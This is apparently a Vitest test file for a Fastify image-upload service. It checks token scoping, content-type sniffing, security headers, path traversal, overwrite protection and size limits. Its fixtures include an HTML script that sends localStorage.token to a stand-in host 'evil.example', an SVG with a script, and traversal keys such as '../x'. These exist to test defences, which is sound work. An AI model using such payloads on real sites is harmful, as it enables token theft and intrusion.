// @vitest-environment node
import type { FastifyInstance } from 'fastify'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { call, testServer } from './testing'

/**
 * pictureType compares just the first eight bytes to recognise a PNG, so the text after them is
 * filler and the buffer need not decode as an image.
 */
const PNG = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.from('IHDR-picture-bytes')])
const HTML = Buffer.from('<html><script>fetch("//evil.example/?t="+localStorage.token)</script></html>')
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(localStorage.token)</script></svg>')

/**
 * Without `filename` the part is sent as a plain form field, and without `type` it carries no
 * Content-Type line.
 */
interface Part {
  name: string
  value: string | Buffer
  filename?: string
  type?: string
}

/**
 * Builds the multipart body by hand as a list of buffers, so picture bytes are joined untouched
 * instead of passing through a string. Each part is a header block, a blank line, the value and a
 * CRLF. The boundary must not occur inside a value, or the part would end early.
 */
function form(parts: Part[]) {
  const boundary = '----tabrinoUpload' + 'x'.repeat(6)
  const chunks: Buffer[] = []
  for (const p of parts) {
    chunks.push(
      Buffer.from(
        `--${boundary}\r\nContent-Disposition: form-data; name="${p.name}"${p.filename ? `; filename="${p.filename}"` : ''}\r\n` +
          (p.type ? `Content-Type: ${p.type}\r\n` : '') +
          '\r\n',
      ),
      Buffer.isBuffer(p.value) ? p.value : Buffer.from(p.value),
      Buffer.from('\r\n'),
    )
  }
  chunks.push(Buffer.from(`--${boundary}--\r\n`))
  return { payload: Buffer.concat(chunks), headers: { 'content-type': `multipart/form-data; boundary=${boundary}` } }
}

/**
 * One server is shared by the whole suite, so stored pictures and a moved clock carry over from
 * one test to the next.
 */
let app: FastifyInstance
beforeAll(async () => {
  app = await testServer()
})
afterAll(() => app.close())

/**
 * Checks the answer's code first, so a refused request fails here and not later as an undefined
 * token or path.
 */
async function tokenOf(account: string) {
  const res = await call(app, '/user/uploadToken', {}, account)
  expect(res.body?.code).toBe(0)
  return res.body.data
}

/**
 * A field is left out only when it is undefined, so an empty token or key would still be sent as a
 * part.
 */
const upload = (fields: { token?: string; key?: string }, file: Part) =>
  app.inject({
    method: 'POST',
    url: '/upload',
    ...form([
      ...(fields.token !== undefined ? [{ name: 'token', value: fields.token }] : []),
      ...(fields.key !== undefined ? [{ name: 'key', value: fields.key }] : []),
      file,
    ]),
  })

describe('the upload host', () => {
  it('hands an upload token only to a signed-in account, bound to its own key prefix', async () => {
    expect((await call(app, '/user/uploadToken', {})).body?.code).toBe(1001)
    const t = await tokenOf('tk-expert')
    expect(t.upload_path).toBe('images/u10003')
    expect(t.upload_domain).toMatch(/\/upload$/)
  })

  it('stores a picture under its key and serves it with its checked type, nosniff and a policy that runs nothing', async () => {
    const t = await tokenOf('tk-expert')
    const key = `${t.upload_path}/1767000000000_42`
    // The form claims a text file: the bytes say PNG, and the bytes win.
    const res = await upload({ token: t.upload_token, key }, { name: 'file', value: PNG, filename: 'a.txt', type: 'text/plain' })
    expect(res.statusCode).toBe(200)
    expect(res.json()).toEqual({ key, hash: expect.any(String) })
    const back = await app.inject({ method: 'GET', url: `/upload/${key}` })
    expect(back.statusCode).toBe(200)
    expect(back.headers['content-type']).toBe('image/png')
    expect(back.headers['x-content-type-options']).toBe('nosniff')
    expect(back.headers['content-security-policy']).toMatch(/default-src 'none'.*sandbox/)
    expect(back.rawPayload.equals(PNG)).toBe(true)
  })

  it.each([
    ['an HTML page', HTML, 'x.html', 'text/html'],
    ['an SVG with a script', SVG, 'x.svg', 'image/svg+xml'],
    ['an HTML page that claims to be a PNG', HTML, 'x.png', 'image/png'],
  ])('refuses %s without a token, and with one', async (_label, data, filename, type) => {
    // The token is looked up before the file and the key, so the answer is 401 whatever the bytes
    // are.
    const noToken = await upload({ key: 'x/evil.html' }, { name: 'file', value: data, filename, type })
    expect(noToken.statusCode).toBe(401)
    const t = await tokenOf('tk-plain')
    // The key lies under the token's own prefix, which leaves the bytes as the reason for the 415
    // below.
    const key = `${t.upload_path}/evil_${filename}`
    const withToken = await upload({ token: t.upload_token, key }, { name: 'file', value: data, filename, type })
    expect(withToken.statusCode).toBe(415)
    // A 404 on reading the key back shows that the refused bytes were not stored.
    expect((await app.inject({ method: 'GET', url: `/upload/${key}` })).statusCode).toBe(404)
  })

  it("refuses a made-up or expired token, and a key outside the token's prefix", async () => {
    expect(
      (await upload({ token: 'upload-token', key: 'images/u10001/a' }, { name: 'file', value: PNG, filename: 'a.png' })).statusCode,
    ).toBe(401)
    const t = await tokenOf('tk-plain')
    // Token and picture are both good here, so each request gets as far as the key check. The keys
    // try another account's prefix, a climb out of the token's own prefix, a deeper folder and a
    // climb from the root.
    for (const key of ['images/u10003/a', `${t.upload_path}/../u10003/a`, `${t.upload_path}/sub/a`, '../x']) {
      expect((await upload({ token: t.upload_token, key }, { name: 'file', value: PNG, filename: 'a.png' })).statusCode).toBe(403)
    }
    // Moves the server clock by 61 minutes (3,660,000 ms), which is past the token's life. Nothing
    // in this suite sets it back, so the later tests ask for fresh tokens.
    await app.inject({ method: 'POST', url: '/__test/clock', payload: { advanceMs: 61 * 60_000 } })
    expect(
      (await upload({ token: t.upload_token, key: `${t.upload_path}/late` }, { name: 'file', value: PNG, filename: 'a.png' })).statusCode,
    ).toBe(401)
  })

  it("never lets one account overwrite another's key", async () => {
    const owner = await tokenOf('tk-expert')
    const key = `${owner.upload_path}/cover_1`
    expect((await upload({ token: owner.upload_token, key }, { name: 'file', value: PNG, filename: 'a.png' })).statusCode).toBe(200)
    // Another account with a running token of its own, aiming at the owner's key.
    const other = await tokenOf('tk-vip')
    // The extra bytes make this picture differ from the owner's; with equal bytes the comparison
    // below could not reveal an overwrite.
    const over = await upload(
      { token: other.upload_token, key },
      { name: 'file', value: Buffer.concat([PNG, Buffer.from('other')]), filename: 'b.png' },
    )
    expect(over.statusCode).toBe(403)
    const back = await app.inject({ method: 'GET', url: `/upload/${key}` })
    expect(back.rawPayload.equals(PNG)).toBe(true)
  })

  it('refuses a picture over 5 MB and a form without a file', async () => {
    const t = await tokenOf('tk-expert')
    // The fixture's 26 bytes push the file just over MAX_UPLOAD_BYTES, while the whole form stays
    // within the route's body limit, which allows 64 KiB more.
    const big = Buffer.concat([PNG, Buffer.alloc(5 * 1024 * 1024)])
    const res = await upload({ token: t.upload_token, key: `${t.upload_path}/big` }, { name: 'file', value: big, filename: 'a.png' })
    expect([413]).toContain(res.statusCode)
    // The token is valid, so the request passes the 401 check and stops at the absent file.
    const none = await app.inject({ method: 'POST', url: '/upload', ...form([{ name: 'token', value: t.upload_token }]) })
    expect(none.statusCode).toBe(400)
    // A JSON body is refused for its form before the token is looked at, hence 400 and not 401.
    const json = await app.inject({ method: 'POST', url: '/upload', payload: '{}', headers: { 'content-type': 'application/json' } })
    expect(json.statusCode).toBe(400)
  })
})
